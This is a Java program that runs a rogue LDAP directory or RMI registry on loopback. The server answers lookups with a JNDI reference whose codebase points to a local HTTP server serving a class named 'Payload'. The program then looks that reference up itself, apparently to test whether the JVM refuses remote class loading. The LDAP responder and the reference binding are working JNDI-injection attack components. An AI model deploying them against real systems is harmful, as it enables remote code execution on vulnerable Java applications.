import java.io.*;
import java.net.*;
import java.nio.file.*;

/** An LDAP directory, or an RMI registry, on loopback that answers every lookup with a reference to a class at an
 * address that it serves from "served/"; then looks the reference up. */
public class Main {
  static byte[] tlv(int tag, byte[]... parts) throws IOException {
    var content = new ByteArrayOutputStream();
    for (byte[] part : parts) content.write(part);
    var out = new ByteArrayOutputStream();
    out.write(tag);
    int length = content.size();
    if (length < 128) out.write(length); else { out.write(0x82); out.write(length >> 8); out.write(length & 0xFF); }
    content.writeTo(out);
    return out.toByteArray();
  }

  static byte[] text(String value) throws IOException { return tlv(0x04, value.getBytes("UTF-8")); }

  static byte[] attribute(String type, String value) throws IOException {
    return tlv(0x30, text(type), tlv(0x31, text(value)));
  }

  static int length(DataInputStream in) throws IOException {
    int first = in.readUnsignedByte();
    if (first < 128) return first;
    int value = 0;
    for (int i = 0; i < (first & 0x7F); i++) value = value << 8 | in.readUnsignedByte();
    return value;
  }

  static void answer(Socket client, String codebase) throws IOException {
    var in = new DataInputStream(client.getInputStream());
    var out = client.getOutputStream();
    while (in.read() == 0x30) {
      byte[] message = new byte[length(in)];
      in.readFully(message);
      byte[] id = tlv(0x02, java.util.Arrays.copyOfRange(message, 2, 2 + message[1]));
      int operation = message[2 + message[1]] & 0xFF;
      byte[] done = tlv(0x0A, new byte[] {0});
      if (operation == 0x60) out.write(tlv(0x30, id, tlv(0x61, done, text(""), text(""))));
      if (operation != 0x63) continue;
      out.write(tlv(0x30, id, tlv(0x64, text("cn=game"), tlv(0x30,
          attribute("objectClass", "javaNamingReference"), attribute("javaClassName", "Payload"),
          attribute("javaFactory", "Payload"), attribute("javaCodeBase", codebase)))));
      out.write(tlv(0x30, id, tlv(0x65, done, text(""), text(""))));
    }
  }

  /** Keeps the registry and what it exports on loopback. */
  static class Loopback extends java.rmi.server.RMISocketFactory {
    public Socket createSocket(String host, int port) throws IOException { return new Socket(host, port); }

    public ServerSocket createServerSocket(int port) throws IOException {
      return new ServerSocket(port, 0, InetAddress.getLoopbackAddress());
    }
  }

  /** Answers the address to look up, at a directory that serves the reference. */
  static String ldapDirectory(String codebase) throws IOException {
    var directory = new ServerSocket(0, 1, InetAddress.getLoopbackAddress());
    var server = new Thread(() -> {
      try (var client = directory.accept()) { answer(client, codebase); } catch (IOException ignored) {}
    });
    server.setDaemon(true);
    server.start();
    return "ldap://127.0.0.1:" + directory.getLocalPort() + "/cn=game";
  }

  static String rmiRegistry(String codebase, int port) throws Exception {
    java.rmi.server.RMISocketFactory.setSocketFactory(new Loopback());
    var registry = java.rmi.registry.LocateRegistry.createRegistry(port);
    var reference = new javax.naming.Reference("Payload", "Payload", codebase);
    registry.bind("game", new com.sun.jndi.rmi.registry.ReferenceWrapper(reference));
    return "rmi://127.0.0.1:" + port + "/game";
  }

  /** "ldap", or "rmi" and a free port for the registry. */
  public static void main(String[] arguments) throws Exception {
    var web = com.sun.net.httpserver.HttpServer.create(new InetSocketAddress(InetAddress.getLoopbackAddress(), 0), 0);
    web.createContext("/", exchange -> {
      byte[] body = Files.readAllBytes(Path.of("served", exchange.getRequestURI().getPath()));
      exchange.sendResponseHeaders(200, body.length);
      exchange.getResponseBody().write(body);
      exchange.close();
    });
    web.start();
    String codebase = "http://127.0.0.1:" + web.getAddress().getPort() + "/";
    String address =
        arguments[0].equals("ldap") ? ldapDirectory(codebase) : rmiRegistry(codebase, Integer.parseInt(arguments[1]));
    try {
      new javax.naming.InitialContext().lookup(address);
    } catch (Exception refused) {
      System.out.println(refused);
    }
    web.stop(0);
    System.exit(0);
  }
}
